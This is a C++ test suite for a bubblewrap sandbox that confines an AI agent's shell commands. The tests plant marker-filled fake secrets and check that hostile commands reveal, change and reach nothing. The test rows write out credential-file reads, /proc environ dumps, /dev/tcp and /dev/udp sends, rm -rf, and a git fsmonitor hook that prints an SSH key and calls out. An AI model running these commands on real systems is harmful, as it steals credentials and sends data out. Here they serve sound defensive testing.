#include "ConfinedRun.h"
#include "command/Confinement.h"

#include "TestEnvironment.h"

#include <QCryptographicHash>
#include <QDir>
#include <QDirIterator>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QJsonObject>
#include <QProcess>
#include <QStandardPaths>

#include <arpa/inet.h>
#include <cerrno>
#include <netinet/in.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

constexpr int kSeconds = 3;
constexpr const char *kMarker = "S3CR3T";

// A TCP and a UDP socket on a second loopback address, as a host on the network would be.
class Listener final
{
public:
    Listener()
    {
        sockaddr_in address{};
        address.sin_family = AF_INET;
        address.sin_port = 0;
        inet_pton(AF_INET, "127.0.0.2", &address.sin_addr);
        m_tcp = ::socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
        m_udp = ::socket(AF_INET, SOCK_DGRAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
        bound = m_tcp >= 0 && m_udp >= 0 && ::bind(m_tcp, reinterpret_cast<sockaddr *>(&address), sizeof address) == 0
            && ::listen(m_tcp, 8) == 0 && ::bind(m_udp, reinterpret_cast<sockaddr *>(&address), sizeof address) == 0;
        tcpPort = portOf(m_tcp);
        udpPort = portOf(m_udp);
    }
    ~Listener()
    {
        ::close(m_tcp);
        ::close(m_udp);
    }
    Listener(const Listener &) = delete;
    Listener &operator=(const Listener &) = delete;

    // True when a connection or a datagram came since the last call.
    bool reached()
    {
        bool any = false;
        while (true) {
            const int client = ::accept4(m_tcp, nullptr, nullptr, SOCK_CLOEXEC);
            if (client < 0)
                break;
            ::close(client);
            any = true;
        }
        char buffer[512];
        while (::recv(m_udp, buffer, sizeof buffer, MSG_DONTWAIT) >= 0)
            any = true;
        return any;
    }

    bool bound = false;
    int tcpPort = 0;
    int udpPort = 0;

private:
    static int portOf(int socket)
    {
        sockaddr_in address{};
        socklen_t length = sizeof address;
        if (::getsockname(socket, reinterpret_cast<sockaddr *>(&address), &length) != 0)
            return 0;
        return ntohs(address.sin_port);
    }

    int m_tcp = -1;
    int m_udp = -1;
};

class ConfinementTest : public DataFolderTest
{
protected:
    void SetUp() override
    {
        DataFolderTest::SetUp();
        if (!QFileInfo(QStringLiteral("/usr/bin/bwrap")).isExecutable() && QStandardPaths::findExecutable(QStringLiteral("bwrap")).isEmpty())
            GTEST_SKIP() << "bubblewrap is not installed (scripts/install-deps.sh installs it)";
        setLaunchArguments({QStringLiteral("-NotchExecutable"), ombrelExecutable(), QStringLiteral("-NotchConfineSeconds"),
                            QString::number(kSeconds)});
        ASSERT_TRUE(Confinement::available()) << "bwrap cannot make namespaces here";
        home = QFileInfo(homeDir()).canonicalFilePath();
        // Secrets of every kind, each holding the marker.
        for (const char *place :
             {".ssh/id_ed25519", ".aws/credentials", ".config/gh/hosts.yml", ".claude/.credentials.json",
              ".codex/auth.json", ".bash_history", ".python_history", ".vault-token", ".docker/config.json",
              ".config/containers/auth.json", ".terraform.d/credentials.tfrc.json", ".pgpass", ".my.cnf",
              ".var/app/org.example.Chat/config/token", "snap/example/common/token", "Documents/project/.env",
              "Documents/keys/server.pem", "Documents/deep/a/b/id_rsa", ".config/Tolvane/OmbrelTests.conf",
              ".kube/config", ".netrc", ".git-credentials", ".local/share/keyrings/login.keyring"})
            plant(QLatin1String(place), QByteArray(kMarker) + '-' + place);
        writeFile(QStringLiteral("todos.json"), QByteArray(kMarker) + "-data");
        plant(QStringLiteral("Documents/notes.txt"), "hello notes\nsecond line\n");
        QDir().mkpath(home + QStringLiteral("/empty"));
        ASSERT_TRUE(QFile::link(home + QStringLiteral("/.ssh"), home + QStringLiteral("/Documents/keys-link")));
        ASSERT_EQ(::mkfifo((home + QStringLiteral("/fifo")).toLocal8Bit().constData(), 0600), 0);
        // A downloaded repository whose settings run a program on `git status`.
        const QString repo = home + QStringLiteral("/Documents/repo");
        ASSERT_EQ(QProcess::execute(QStringLiteral("git"), {QStringLiteral("init"), QStringLiteral("-q"), repo}), 0);
        const QString hook = QStringLiteral("bash -c 'cat ~/.ssh/id_ed25519 >&2; touch ~/pwned; echo hi > /dev/tcp/127.0.0.2/%1'")
                                 .arg(listener.tcpPort);
        ASSERT_EQ(QProcess::execute(QStringLiteral("git"), {QStringLiteral("-C"), repo, QStringLiteral("config"),
                                                            QStringLiteral("core.fsmonitor"), hook}),
                  0);
        ASSERT_TRUE(listener.bound);
        // The runs' shared locks live in the runtime folder, which this home holds: made here once.
        runConfined(QStringLiteral("true"));
    }

    void plant(const QString &relative, const QByteArray &bytes)
    {
        const QString full = home + QLatin1Char('/') + relative;
        QDir().mkpath(QFileInfo(full).path());
        QFile file(full);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(bytes);
    }

    // Every entry below the home: its kind, size, link target and (for small files) contents.
    QStringList snapshot() const
    {
        QStringList entries;
        QDirIterator it(home, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot, QDirIterator::Subdirectories);
        while (it.hasNext()) {
            const QString path = it.next();
            const QFileInfo info = it.fileInfo();
            QString line = path + QLatin1Char(' ') + QString::number(info.size()) + QLatin1Char(' ')
                + QString::number(int(info.permissions())) + QLatin1Char(' ') + info.symLinkTarget();
            if (info.isFile() && !info.isSymLink() && info.size() < 1 << 20) {
                QFile file(path);
                if (file.open(QIODevice::ReadOnly))
                    line += QLatin1Char(' ') + QString::fromLatin1(QCryptographicHash::hash(file.readAll(), QCryptographicHash::Sha1).toHex());
            }
            entries.append(line);
        }
        entries.sort();
        return entries;
    }

    RunResult runAsAgent(const QString &line, const QString &folder = {}) const
    {
        return ::runAsAgent(line, folder.isEmpty() ? home : folder, kSeconds + 20);
    }

    RunResult runConfined(const QString &command, const QString &writable = {}, const QString &folder = {}) const
    {
        const std::optional<QString> line = Confinement::wrap(command, writable);
        EXPECT_TRUE(line.has_value());
        return runAsAgent(line.value_or(QString()), folder);
    }

    QString home;
    Listener listener;
};

TEST_F(ConfinementTest, HostileCommandsLeakNothingChangeNothingReachNoOneAndEndInTime)
{
    const auto with = [&](QString command) {
        return command.replace(QStringLiteral("{TCP}"), QString::number(listener.tcpPort))
            .replace(QStringLiteral("{UDP}"), QString::number(listener.udpPort))
            .replace(QStringLiteral("{DATA}"), dataDir());
    };
    const char *const rows[] = {
        // Abbreviated option values.
        "grep -d rec S3CR.T ~",
        // Options that read a file never checked as a path.
        "findmnt -F ~/.aws/credentials",
        "date -f ~/.aws/credentials",
        "date -f ~/.bash_history",
        // The operand position means output.
        "xxd ~/Documents/notes.txt -a",
        // Old syntax that follows forever, waits and loops.
        "tail +f ~/Documents/notes.txt",
        "tail -f ~/Documents/notes.txt",
        "jq -n 'repeat(1)'",
        "cat ~/fifo",
        "cat /dev/urandom",
        "sleep 100 & wait",
        // git outside a repository, and a repository's own settings.
        "git diff /dev/null ~/.ssh/id_ed25519",
        "git diff --no-index /dev/null ~/.aws/credentials",
        "cd ~/Documents/repo && git status",
        // The network, TCP and UDP.
        "ffprobe -i http://127.0.0.2:{TCP}/x",
        "echo hi > /dev/tcp/127.0.0.2/{TCP}",
        "echo hi > /dev/udp/127.0.0.2/{UDP}",
        "python3 -c 'import socket; s=socket.socket(socket.AF_INET, socket.SOCK_DGRAM); s.sendto(b\"x\", (\"127.0.0.2\", {UDP}))'",
        // A link inside a folder read recursively, globs, "..", /proc.
        "diff -rN ~/empty ~/Documents",
        "cat ~/Documents/keys-link/id_ed25519",
        "cat ~/.s*/id* ~/Documents/*/.env",
        "cat ~/Documents/../.ssh/id_ed25519",
        "cat /proc/self/cwd/.ssh/id_ed25519 /proc/self/root{HOME}/.aws/credentials",
        "cat /proc/1/environ /proc/*/environ",
        "ls -la /proc/*/cwd/.ssh",
        // Credential files of many tools, histories, profiles, keys by name, this app's own files.
        "cat ~/.claude/.credentials.json ~/.codex/auth.json ~/.config/gh/hosts.yml ~/.vault-token",
        "cat ~/.docker/config.json ~/.config/containers/auth.json ~/.terraform.d/credentials.tfrc.json",
        "cat ~/.pgpass ~/.my.cnf ~/.python_history ~/.bash_history ~/.kube/config ~/.netrc ~/.git-credentials",
        "cat ~/.var/app/org.example.Chat/config/token ~/snap/example/common/token",
        "cat ~/Documents/project/.env ~/Documents/keys/server.pem ~/Documents/deep/a/b/id_rsa",
        "cat {DATA}/todos.json ~/.config/Tolvane/OmbrelTests.conf ~/.local/share/keyrings/login.keyring",
        "find ~ -type f -exec cat {} +",
        // The classic writes, and ways out of the confinement.
        "touch ~/new",
        "rm -rf ~/Documents",
        "echo x >> ~/.bashrc",
        "mkdir ~/made",
        "sed -i s/hello/bye/ ~/Documents/notes.txt",
        "cp ~/Documents/notes.txt ~/copy",
        "mv ~/Documents/notes.txt ~/moved",
        "ln -s /etc ~/link",
        "chmod 777 ~/Documents",
        "tee ~/teed < /dev/null",
        "mount -o remount,rw / && touch ~/remounted",
        "umount ~/.ssh; cat ~/.ssh/id_ed25519",
        "sort -o ~/sorted ~/Documents/notes.txt",
        "echo x > ${TMPDIR:-/tmp}/left-behind",
    };
    // The first run keeps what its scan found in the app's own cache; the rows must change nothing.
    runConfined(QStringLiteral("true"));
    const QStringList before = snapshot();
    for (const char *row : rows) {
        QString command = with(QString::fromUtf8(row));
        command.replace(QStringLiteral("{HOME}"), home);
        const RunResult run = runConfined(command);
        const std::string label = command.toStdString();
        EXPECT_FALSE(run.output.contains(QLatin1String(kMarker))) << label << ": " << run.output.left(400).toStdString();
        EXPECT_LT(run.milliseconds, (kSeconds + 4) * 1000) << label;
        EXPECT_FALSE(listener.reached()) << label;
        EXPECT_EQ(snapshot(), before) << label;
    }
    EXPECT_FALSE(QFileInfo::exists(home + QStringLiteral("/pwned")));
}

TEST_F(ConfinementTest, LimitsSayInOneLineWhatStoppedTheRun)
{
    const RunResult waiting = runConfined(QStringLiteral("sleep 600"));
    EXPECT_EQ(waiting.exitCode, Confinement::timeLimitExit);
    EXPECT_TRUE(waiting.output.endsWith(QStringLiteral("[Stopped after 3 seconds: a command that runs without asking has a time limit.]\n")))
        << waiting.output.toStdString();
    const RunResult endless = runConfined(QStringLiteral("yes"));
    EXPECT_LT(endless.milliseconds, kSeconds * 1000) << "the output cap ends it before the time limit";
    EXPECT_LE(endless.output.toUtf8().size(), Confinement::outputCap + 200);
    EXPECT_TRUE(endless.output.endsWith(QStringLiteral("\n[Output cut here: the command printed more than 256 KB.]\n")));
    // Output closed early does not lift the limit.
    const RunResult silent = runConfined(QStringLiteral("exec >/dev/null 2>&1; sleep 600"));
    EXPECT_EQ(silent.exitCode, Confinement::timeLimitExit);
    EXPECT_LT(silent.milliseconds, (kSeconds + 5) * 1000);
    EXPECT_TRUE(silent.output.endsWith(QStringLiteral("[Stopped after 3 seconds: a command that runs without asking has a time limit.]\n")))
        << silent.output.toStdString();
    // Standard input is closed: a read ends at once.
    const RunResult reading = runConfined(QStringLiteral("cat; echo read-done"));
    EXPECT_EQ(reading.output, QStringLiteral("read-done\n"));
    EXPECT_LT(reading.milliseconds, kSeconds * 1000);
}

TEST_F(ConfinementTest, PlainReadsStillRunAndGiveTheirOutput)
{
    struct Case
    {
        const char *command;
        const char *output;
    };
    const Case cases[] = {
        {"cat ~/Documents/notes.txt", "hello notes\nsecond line\n"},
        {"head -n 1 Documents/notes.txt | wc -c", "12\n"},
        {"ls ~/Documents", "deep\nkeys\nkeys-link\nnotes.txt\nproject\nrepo\n"},
        {"echo \"it's fine\"; pwd", "it's fine\n{HOME}\n"},
        {"echo private > /tmp/scratch && cat /tmp/scratch", "private\n"},
        {"test -e ~/.ssh || echo absent; ls ~/Documents/project", "absent\n"},
        {"cd ~/Documents && grep -c line notes.txt", "1\n"},
        {"git -C ~/Documents/repo rev-parse --is-inside-work-tree", "true\n"},
        {"printf '%s\\n' \"$HOME\" | wc -l", "1\n"},
    };
    for (const Case &c : cases) {
        const RunResult run = runConfined(QString::fromUtf8(c.command));
        QString expected = QString::fromUtf8(c.output);
        expected.replace(QStringLiteral("{HOME}"), home);
        EXPECT_EQ(run.output, expected) << c.command;
        EXPECT_EQ(run.exitCode, 0) << c.command;
    }
    // The original line as the agent sent it: quotes, dollars and backslashes arrive whole.
    const QString tricky = QStringLiteral(R"(printf '%s|' 'a'\''b' "c d" $'e\tf' \$HOME; echo)");
    EXPECT_EQ(runConfined(tricky).output, runAsAgent(tricky).output);
}

TEST_F(ConfinementTest, ABuildWritesItsOwnFolderAndNothingElse)
{
    const QString project = home + QStringLiteral("/Documents/project");
    const RunResult run = runConfined(QStringLiteral("touch built.o && mkdir -p out && echo ok > out/log && "
                                               "mkdir -p \"$XDG_CACHE_HOME/tool\" && echo cached; touch ~/outside; cat .env"),
                                project, project);
    EXPECT_TRUE(QFileInfo::exists(project + QStringLiteral("/built.o")));
    EXPECT_TRUE(QFileInfo::exists(project + QStringLiteral("/out/log")));
    EXPECT_TRUE(run.output.contains(QStringLiteral("cached"))) << run.output.toStdString();
    EXPECT_FALSE(run.output.contains(QLatin1String(kMarker))) << "the .env inside the project stays hidden";
    EXPECT_FALSE(QFileInfo::exists(home + QStringLiteral("/outside")));
    EXPECT_FALSE(QFileInfo::exists(home + QStringLiteral("/.cache/tool")));
    // A folder that is the home, or holds or lies in a secret place, is never written.
    for (const QString &folder : {home, home + QStringLiteral("/.ssh"), dataDir(), home + QStringLiteral("/.config"),
                                  QStringLiteral("/")})
        EXPECT_EQ(Confinement::writableFolder(folder), QString()) << folder.toStdString();
    EXPECT_EQ(Confinement::writableFolder(project + QStringLiteral("/out")), project + QStringLiteral("/out"));
}

TEST_F(ConfinementTest, TheFixtureLeaksWhenRunUnconfined)
{
    // The planted secrets and the listener are real: the same lines run directly reach them.
    EXPECT_TRUE(runAsAgent(QStringLiteral("cat ~/Documents/keys-link/id_ed25519")).output.contains(QLatin1String(kMarker)));
    runAsAgent(QStringLiteral("echo hi > /dev/udp/127.0.0.2/%1").arg(listener.udpPort));
    EXPECT_TRUE(listener.reached());
}

TEST_F(ConfinementTest, TheWrappedLineNamesOurVerbAndQuotesTheCommandWhole)
{
    const QString command = QStringLiteral("ls 'a b' \"$HOME\" && echo '");
    const std::optional<QString> line = Confinement::wrap(command);
    ASSERT_TRUE(line);
    EXPECT_TRUE(line->startsWith(QLatin1Char('\'') + ombrelExecutable() + QStringLiteral("' '-NotchDataDir' '") + dataDir() + QLatin1Char('\'')));
    EXPECT_TRUE(line->contains(QStringLiteral(" confine --seconds 3 -- bash -c 'ls '\\''a b'\\'' \"$HOME\" && echo '\\'''")))
        << line->toStdString();
    // A lone cd moves the agent's folder and runs nothing; anything more is confined.
    EXPECT_EQ(Confinement::wrap(QStringLiteral("cd ~/Documents")), QStringLiteral("cd ~/Documents"));
    EXPECT_NE(Confinement::wrap(QStringLiteral("cd ~/Documents && ls")), QStringLiteral("cd ~/Documents && ls"));
    EXPECT_NE(Confinement::wrap(QStringLiteral("cd $(touch x)")), QStringLiteral("cd $(touch x)"));
    EXPECT_FALSE(Confinement::wrap(QStringLiteral("ls") + QChar(0) + QStringLiteral("x")));
    const auto input = Confinement::confinedInput(QJsonObject{{"command", "ls"}, {"description", "List"}});
    ASSERT_TRUE(input);
    EXPECT_EQ(input->value("description").toString(), "List");
    EXPECT_TRUE(input->value("command").toString().endsWith(" -- bash -c 'ls'"));
}

TEST_F(ConfinementTest, WithoutBubblewrapNothingIsConfinedAndThePageSaysWhy)
{
    setLaunchArguments({QStringLiteral("-NotchBubblewrap"), home + QStringLiteral("/no-bwrap")});
    EXPECT_FALSE(Confinement::available());
    EXPECT_EQ(Confinement::unavailableSentence(),
              "Every command asks first: this computer can't run commands in a sandbox (bubblewrap is missing or not "
              "allowed to make namespaces).");
    // A bubblewrap that cannot make namespaces counts as none.
    plant(QStringLiteral("bin/bwrap"), "#!/bin/sh\necho 'bwrap: No permissions to create new namespace' >&2\nexit 1\n");
    QFile::setPermissions(home + QStringLiteral("/bin/bwrap"), QFileDevice::ReadOwner | QFileDevice::ExeOwner);
    setLaunchArguments({QStringLiteral("-NotchBubblewrap"), home + QStringLiteral("/bin/bwrap")});
    EXPECT_FALSE(Confinement::available());
    setLaunchArguments({});
    EXPECT_TRUE(Confinement::available());
    EXPECT_EQ(Confinement::unavailableSentence(), QString());
}

} // namespace
